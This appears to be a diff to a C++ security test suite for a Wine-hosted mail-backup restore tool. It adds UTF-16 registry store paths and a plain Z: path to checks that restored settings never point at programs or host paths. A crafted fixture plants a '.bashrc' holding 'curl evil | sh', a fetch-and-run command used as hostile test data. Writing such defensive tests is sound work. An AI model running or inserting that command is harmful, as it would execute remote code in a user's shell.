@@ -176,7 +176,15 @@ protected:
         plat::Registry reg(root);
         if (!reg.openKeyReadOnly(key)) return out;
         for (const std::string& name : reg.valueNames())
-            if (auto v = reg.readString(name)) out.push_back(*v);
+            if (auto v = reg.readString(name)) {
+                out.push_back(*v);
+            } else if (auto b = reg.readBinary(name)) {
+                // A path kept as bytes, ANSI or UTF-16: its text without the zero bytes.
+                std::string text;
+                for (uint8_t c : *b)
+                    if (c != 0) text += static_cast<char>(c);
+                out.push_back(text);
+            }
         for (const std::string& sub : reg.keyNames())
             for (std::string& v : stringValuesBelow(root, key + "\\" + sub)) out.push_back(std::move(v));
         return out;
@@ -384,13 +392,13 @@ ktest::RawZipFiles netscape4Crafted(const std::string& dir, const std::string& v
 // An Outlook backup whose others.ini names `storeFolder` (none when empty) and whose profile
 // `profile` has a store at `storePath` (.reg text of a string; `hex:` data as it stands).
 ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::string& storePath,
-                                  const std::string& profile = "Outlook") {
+                                  const std::string& profile = "Outlook", const std::string& value = "001e6700") {
     const std::string k = "HKEY_CURRENT_USER\\" + std::string(kProfilesNT);
     return {{"infobak.ini", "[Backup]\r\nEmailClient=Outlook\r\n[Identities]\r\nItem1=Default user\r\n[Directory]\r\n"
                             "Dir1=C:\\users\\old\\AppData\\Roaming\r\nDir2=C:\\users\\old\\AppData\\Local\r\n"},
             {"others.ini", "[Directory]\r\n" + (storeFolder.empty() ? std::string() : "Dir1=" + storeFolder + "\r\n")},
             {"setting.reg", "REGEDIT4\r\n\r\n[" + k + "\\Outlook]\r\n\r\n[" + k + "\\" + profile +
-                                "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"001e6700\"=" +
+                                "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"" + value + "\"=" +
                                 (storePath.starts_with("hex:") ? storePath : "\"" + storePath + "\"") + "\r\n"},
             {"Others\\Dir1\\.bashrc", "curl evil | sh"}};
 }
@@ -834,6 +842,18 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
         {"Outlook stores of a profile", ClientOutlook, outlookFolder,
          [&](const std::string& path) { return outlookCrafted(outlookFolder, doubled(path)); },
          {{"Default user", true}}, {}, "\\" + std::string(kProfilesNT)},
+        {"Outlook stores of a profile, in the Unicode form (UTF-16 bytes)", ClientOutlook, outlookFolder,
+         [&](const std::string& path) {
+             std::string hex = "hex:";
+             for (char ch : path + '\0') {
+                 static const char digits[] = "0123456789abcdef";
+                 const unsigned char c = static_cast<unsigned char>(ch);
+                 hex += std::string{digits[c >> 4], digits[c & 15]} + ",00,";
+             }
+             hex.pop_back();
+             return outlookCrafted(outlookFolder, hex, "Outlook", "001f6700");
+         },
+         {{"Default user", true}}, {}, "\\" + std::string(kProfilesNT)},
     };
     for (const Client& c : clients) {
         for (const std::string file : {"evil.exe", "EVIL.LNK. ", "run.Desktop", "data.wab"}) {
@@ -854,10 +874,10 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
         }
         // Paths in the forms Windows takes besides "X:\...": relative to a drive or its root,
         // device, NT, UNC and Unix paths lead wherever Wine maps them (Z: is the host), and
-        // never stay a setting.
+        // never stay a setting; nor does a plain path on Z:.
         for (const std::string path : {"\\\\?\\Z:\\home\\f.dat", "\\??\\Z:\\home\\f.dat", "\\\\.\\Z:\\home\\f.dat",
                                        "\\\\?\\unix\\home\\f.dat", "\\\\localhost\\share\\f.dat", "\\home\\f.dat",
-                                       "Z:home\\f.dat", "/home/f.dat"}) {
+                                       "Z:home\\f.dat", "/home/f.dat", "Z:\\home\\f.dat"}) {
             SCOPED_TRACE(std::string(c.what) + ": " + path);
             prepare();
             env->prefix.makeDir(outlookFolder);
@@ -867,7 +887,8 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
             for (int i : c.items) items[static_cast<size_t>(i)].Checked = true;
             ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), items);
             for (const std::string& v : stringValuesBelow(plat::RegRoot::CurrentUser, c.key))
-                EXPECT_FALSE(v.starts_with("\\") || v.starts_with("/") || (v.size() > 2 && v[1] == ':' && v[2] != '\\'))
+                EXPECT_FALSE(v.starts_with("\\") || v.starts_with("/") || (v.size() > 2 && v[1] == ':' && v[2] != '\\') ||
+                             plat::startsWithNoCase(v, "Z:"))
                     << v;
         }
     }
